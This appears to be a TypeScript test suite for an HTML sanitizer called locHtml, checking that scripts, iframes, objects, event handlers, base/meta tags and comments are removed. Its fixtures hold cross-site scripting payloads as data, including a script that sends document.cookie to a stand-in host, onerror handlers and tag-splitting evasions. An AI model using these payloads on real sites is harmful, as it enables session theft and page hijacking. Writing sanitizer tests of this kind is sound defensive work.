import { locHtml } from './locHtml';

// What no cleaned fragment may contain, whatever it started as.
function conNguyHiem(html: string): string[] {
  const lo: string[] = [];
  if (/<\s*(script|iframe|object|embed|frame|frameset|base|meta|link|applet)\b/i.test(html)) lo.push('element');
  // an attribute of a tag whose name begins with "on"
  for (const tag of html.match(/<[a-z][^>]*>/gi) ?? []) if (/[\s/"']on[a-z]*\s*=?/i.test(tag.replace(/"[^"]*"|'[^']*'/g, '""'))) lo.push(`handler in ${tag}`);
  return lo;
}

describe('locHtml', () => {
  // [case, fragment, exact output]
  const cases: [string, string, string][] = [
    ['plain markup stays', '<h2>Titre</h2><p>Un <strong>mot</strong> et <a href="/x">un lien</a>.</p>', '<h2>Titre</h2><p>Un <strong>mot</strong> et <a href="/x">un lien</a>.</p>'],
    ['pictures keep their relative paths', '<p><img src="/news/img/a.png" alt="A"></p>', '<p><img src="/news/img/a.png" alt="A"></p>'],
    ['tables stay', '<table><tr><td>1</td><td>X</td></tr></table>', '<table><tr><td>1</td><td>X</td></tr></table>'],
    ['a script goes with its content', '<p>a</p><script>fetch("https://t.example/?c="+document.cookie)</script><p>b</p>', '<p>a</p><p>b</p>'],
    ['upper case and attributes on the script', '<SCRIPT type="text/javascript" src="https://t.example/x.js"></SCRIPT>ok', 'ok'],
    ['a script whose text holds a closing tag of another element', '<script>var s="</p><b>";</script>after', 'after'],
    ['an unclosed script takes the rest', '<p>a</p><script>alert(1)', '<p>a</p>'],
    ['a stray closing script tag', 'x</script>y', 'xy'],
    ['an iframe and its fallback', '<iframe src="https://other.example/embed"><p>fallback</p></iframe><p>b</p>', '<p>b</p>'],
    ['a self-closed iframe', '<iframe src="https://other.example"/>text', ''],
    ['nested objects go whole', '<object data="x.swf"><object data="y"><p>in</p></object><param name="a" value="b"></object><p>out</p>', '<p>out</p>'],
    ['embed is a void element', '<embed src="https://other.example/x.swf"><p>b</p>', '<p>b</p>'],
    ['event handlers, any case and quoting', '<img src="/a.png" onerror="alert(1)" ONLOAD=\'x()\' onMouseOver=y alt="a">', '<img src="/a.png" alt="a">'],
    ['a handler after a slash', '<img/src="/a.png"/onerror="alert(1)">', '<img src="/a.png">'],
    ['a handler with no value', '<p onclick>t</p>', '<p>t</p>'],
    ['a base or meta tag cannot move the page', '<base href="https://other.example/"><meta http-equiv="refresh" content="0;url=https://other.example">t', 't'],
    ['comments go', '<!-- <script>alert(1)</script> -->t<!--x', 't'],
    ['declarations and CDATA go', '<!DOCTYPE html><![CDATA[<img src=x onerror=a>]]>t', ']]&gt;t'],
    ['a "<" that opens no tag is text', 'a < b <<script>alert(1)</script> 3<4', 'a &lt; b &lt; 3&lt;4'],
    ['a split script name is not a tag', '<scr<script>ipt>alert(1)</script>', '&lt;scr'],
    ['style text cannot hide markup', '<svg><style><img src=x onerror=alert(1)></style></svg>', '<svg><style>&lt;img src=x onerror=alert(1)&gt;</style></svg>'],
    ['quotes in values are re-escaped', '<a title=\'say "hi"\' href=/x>t</a>', '<a title="say &quot;hi&quot;" href="/x">t</a>'],
    ['a tag never closed is text', '<img src="/a.png" onerror="x"', '&lt;img src="/a.png" onerror="x"'],
  ];

  it.each(cases)('%s', (_name, fragment, want) => {
    const out = locHtml(fragment);
    expect(out).toBe(want);
    expect(conNguyHiem(out)).toEqual([]);
  });

  it('gives an empty text for anything that is not text', () => {
    for (const v of [undefined, null, 42, { html: '<p>' }]) expect(locHtml(v)).toBe('');
  });

  // A handful of assorted hostile pieces glued together in every order: the result is always clean.
  it('stays clean when hostile pieces are combined', () => {
    const pieces = ['<script>a()</script>', '<img src=x onerror=a()>', '<iframe src=//o>', '</iframe>', '<object>', '<p onclick="b">', '<!--', '-->', '<style>', '</style>', '<embed src=e>', 'text', '<', '>', '"', "'"];
    for (let i = 0; i < pieces.length; i++) {
      for (let j = 0; j < pieces.length; j++) {
        for (let k = 0; k < pieces.length; k++) {
          const out = locHtml(pieces[i] + pieces[j] + pieces[k]);
          expect([pieces[i] + pieces[j] + pieces[k], conNguyHiem(out)]).toEqual([pieces[i] + pieces[j] + pieces[k], []]);
        }
      }
    }
  });
});
